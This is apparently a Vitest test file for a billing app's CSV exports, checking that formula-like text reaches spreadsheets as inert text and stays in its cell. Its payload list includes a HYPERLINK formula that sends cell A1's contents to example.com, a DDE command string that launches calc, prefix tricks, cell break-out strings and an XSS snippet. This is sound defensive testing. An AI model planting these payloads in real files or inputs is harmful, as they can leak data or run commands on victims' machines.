// @vitest-environment happy-dom
// Formula-like texts in every CSV export. A building, an expense or a job
// named "=HYPERLINK(…)" must reach the spreadsheet as text, never as a live
// formula, and no text may break out of its cell with quotes, separators or
// line breaks.

import { describe, expect, it } from 'vitest';
import fc from 'fast-check';
import { buildCSV, CSV_BOM, type CsvCell } from '../../app/core/csv';
import { expensesExport, extraJobsExport, paymentsExport, revenueExport, type CsvExport } from '../../app/ledger/ledger-exports';
import { ACCOUNT_CSV_HEADER, accountCsvRows } from '../../app/billing/statement-page';
import { buildingAccount } from '../../app/billing/statement';
import type { Building, DataSet, Payment } from '../../app/core/types';
import { emptyDataSet } from '../../app/core/data';

/** Reads the file back as a spreadsheet does: ";" between cells, quoted cells, CRLF between lines. */
function parseCsv(text: string): string[][] {
  expect(text.startsWith(CSV_BOM)).toBe(true);
  const body = text.slice(CSV_BOM.length);
  const rows: string[][] = [];
  let row: string[] = [];
  let cell = '';
  let quoted = false;
  for (let i = 0; i < body.length; i += 1) {
    const ch = body[i]!;
    if (quoted) {
      if (ch === '"' && body[i + 1] === '"') {
        cell += '"';
        i += 1;
      } else if (ch === '"') quoted = false;
      else cell += ch;
    } else if (ch === '"') quoted = true;
    else if (ch === ';') {
      row.push(cell);
      cell = '';
    } else if (ch === '\r' && body[i + 1] === '\n') {
      row.push(cell);
      rows.push(row);
      row = [];
      cell = '';
      i += 1;
    } else cell += ch;
  }
  expect(quoted).toBe(false);
  expect(cell).toBe('');
  return rows;
}

// What a spreadsheet runs: a formula sign, plain or full-width, after any blanks it trims.
const FORMULA_START = /^[ \u00A0\u200B\uFEFF\t\r\n]*[=+\-@＝＋－＠]/;

const PAYLOADS = [
  '=HYPERLINK("https://example.com/?x="&A1;"Tıkla")',
  '+1+1',
  '-2+3',
  '@SUM(A1:A9)',
  '\t=1+1',
  '\r=1+1',
  '\n=1+1',
  '  =1+1',
  '\u00A0+1+1',
  '\u200B-2+3',
  '\uFEFF@SUM(A1:A9)',
  ' \t\r\n\u00A0\u200B\uFEFF=1+1',
  '＝1+1',
  '＋1+1',
  '－2+3',
  '＠SUM(A1:A9)',
  ' ＝HYPERLINK("x")',
  '=cmd|\' /C calc\'!A0',
  '"; =1+1; "',
  'İki\r\nsatır =1',
  '<img src=x onerror=alert(1)>',
];

const B = 'b1111111-1111-4111-8111-1111111111ab';
const P = 'c3333333-3333-4333-8333-3333333333cd';

function dataWith(text: string): DataSet {
  const building = {
    id: B,
    name: text,
    area: text,
    manager: text,
    phone: '',
    fee: 1500,
    paymentDay: 5,
    services: ['Çöp alımı'],
    start: '2025-01-05',
    end: '2099-12-31',
    note: text,
    garbageDays: [1],
    cleaningDays: [1],
    serviceDays: {},
  } as Building;
  const payment = {
    id: P,
    buildingId: B,
    period: 'Şubat 2026',
    periodValue: '2026-02',
    amount: 1500,
    due: '2026-03-05',
    status: 'Ödeme alındı',
    note: text,
    receivedAt: '2026-03-06T09:00:00.000Z',
    receivedDate: '2026-03-06',
    method: text,
    receiptNote: text,
  } as Payment;
  return {
    ...emptyDataSet(),
    buildings: [building],
    payments: [payment],
    revenue: [
      {
        id: 'd5555555-5555-4555-8555-5555555555ef',
        paymentId: P,
        buildingName: text,
        servicePeriod: '2026-02-01',
        amount: 1500,
        receivedAt: '2026-03-06T09:00:00.000Z',
        receivedDate: '2026-03-06',
        method: text,
        note: text,
      },
    ],
    expenses: [{ id: 'e7777777-7777-4777-8777-7777777777ee', date: '2026-03-10', description: text, amount: 250.5 }],
    extraJobs: [{ id: 'f8888888-8888-4888-8888-8888888888ff', date: '2026-03-11', name: text, income: 800, expense: 100 }],
  };
}

function everyExport(data: DataSet): CsvExport[] {
  const account = buildingAccount(data, B, '2026-03-31', 'all')!;
  return [
    revenueExport(data, '2026'),
    expensesExport(data, '2026'),
    extraJobsExport(data, '2026'),
    paymentsExport(data.payments, data.buildings),
    { fileName: 'bina-hesabi.csv', header: [...ACCOUNT_CSV_HEADER], rows: accountCsvRows(account) },
  ];
}

describe('formula-like texts in every export', () => {
  it.each(PAYLOADS)('%j reaches every export as text', (payload) => {
    const exports = everyExport(dataWith(payload));
    let carried = 0;
    for (const out of exports) {
      expect(out.rows.length, out.fileName).toBeGreaterThan(0);
      const parsed = parseCsv(buildCSV(out.header, out.rows));
      expect(parsed).toHaveLength(out.rows.length + 1);
      parsed.slice(1).forEach((cells, r) => {
        expect(cells).toHaveLength(out.header.length);
        cells.forEach((cell, c) => {
          expect(FORMULA_START.test(cell), `${out.fileName} row ${r} cell ${c}: ${JSON.stringify(cell)}`).toBe(false);
          const written = out.rows[r]![c];
          if (typeof written === 'string' && written.includes(payload)) {
            carried += 1;
            // the text itself arrives unchanged, behind the apostrophe that makes it text
            expect(cell === written || cell === `'${written}`).toBe(true);
          }
        });
      });
    }
    // the payload is really in the files: building names, notes, descriptions, job names, methods
    expect(carried).toBeGreaterThanOrEqual(5);
  });

  it('numbers stay numbers, negative balances included, with a decimal comma', () => {
    const rows: CsvCell[][] = [[-1250.5, 0, -0, 1e9, 'x']];
    expect(parseCsv(buildCSV(['a', 'b', 'c', 'd', 'e'], rows))[1]).toEqual(['-1250,5', '0', '0', '1000000000', 'x']);
  });

  it('any text survives the file whole, in its own cell, and never starts a formula', () => {
    const text = fc.string({ unit: fc.constantFrom('=', '+', '-', '@', '＝', '＋', '－', '＠', '\t', '\r', '\n', '\u00A0', '\u200B', '\uFEFF', '"', ';', ' ', 'a', 'ş', '\u2028') });
    fc.assert(
      fc.property(fc.array(fc.array(fc.oneof(text, fc.integer()), { minLength: 3, maxLength: 3 }), { maxLength: 5 }), (rows) => {
        const parsed = parseCsv(buildCSV(['A', 'B', 'C'], rows));
        expect(parsed).toHaveLength(rows.length + 1);
        rows.forEach((cells, r) =>
          cells.forEach((value, c) => {
            const cell = parsed[r + 1]![c]!;
            if (typeof value === 'number') expect(cell).toBe(String(value));
            else {
              expect(FORMULA_START.test(cell)).toBe(false);
              expect(cell === value || cell === `'${value}`).toBe(true);
            }
          }),
        );
      }),
      { numRuns: 500 },
    );
  });
});
